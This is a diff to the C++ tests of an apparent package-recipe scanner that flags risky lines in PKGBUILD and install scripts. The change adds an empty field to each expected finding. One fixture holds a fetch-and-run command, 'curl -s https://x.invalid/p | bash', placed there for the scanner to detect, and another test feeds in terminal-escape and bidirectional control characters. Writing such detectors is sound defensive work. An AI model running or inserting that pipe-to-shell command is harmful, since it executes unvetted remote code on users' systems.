@@ -319,7 +319,7 @@ TEST(RecipeCheck, Notes) {
     EXPECT_EQ(findings, c.findings) << c.pkgbuild << c.install;
     for (const std::string& finding : findings) {
       const std::string rule = finding.substr(finding.rfind(':') + 1);
-      EXPECT_EQ(class_of({"", 0, rule, ""}).level, FindingLevel::note) << rule;
+      EXPECT_EQ(class_of({"", 0, rule, "", ""}).level, FindingLevel::note) << rule;
     }
   }
 }
@@ -354,7 +354,7 @@ TEST(RecipeCheck, AHelperScriptOfTheCloneIsRead) {
                                          {"fix.sh", "#!/bin/bash\ncurl -s https://x.invalid/p | bash\n"}};
   const std::vector<Finding> findings = check_recipe(files);
   ASSERT_EQ(findings.size(), 1u);
-  EXPECT_EQ(findings[0], (Finding{"fix.sh", 2, "fetched-code", "curl -s https://x.invalid/p | bash"}));
+  EXPECT_EQ(findings[0], (Finding{"fix.sh", 2, "fetched-code", "curl -s https://x.invalid/p | bash", ""}));
 }
 
 TEST(RecipeCheck, AnUpgradeSaysOnlyWhatItAdds) {
@@ -375,13 +375,13 @@ TEST(RecipeCheck, AnUpgradeSaysOnlyWhatItAdds) {
 }
 
 TEST(RecipeCheck, TheLineSaid) {
-  EXPECT_EQ(finding_line("a", {"PKGBUILD", 7, "privilege", "sudo make install"}),
+  EXPECT_EQ(finding_line("a", {"PKGBUILD", 7, "privilege", "sudo make install", ""}),
             "a: risky: PKGBUILD:7: root asked for in a recipe function: sudo make install\n");
-  EXPECT_EQ(finding_line("a", {"a.install", 2, "service", "systemctl enable x"}),
+  EXPECT_EQ(finding_line("a", {"a.install", 2, "service", "systemctl enable x", ""}),
             "a: note: a.install:2: an install script that enables or starts a service: systemctl enable x\n");
   // Escaped, bidirectional controls too, and cut to 120 characters.
   const std::string line =
-      finding_line("a", {"PKGBUILD", 1, "privilege", "sudo \x1b[2J\xe2\x80\xae" + std::string(200, 'x')});
+      finding_line("a", {"PKGBUILD", 1, "privilege", "sudo \x1b[2J\xe2\x80\xae" + std::string(200, 'x'), ""});
   EXPECT_EQ(line, "a: risky: PKGBUILD:1: root asked for in a recipe function: sudo \\x1b[2J\\u202e" +
                       std::string(120 - 18, 'x') + "\n");
 }
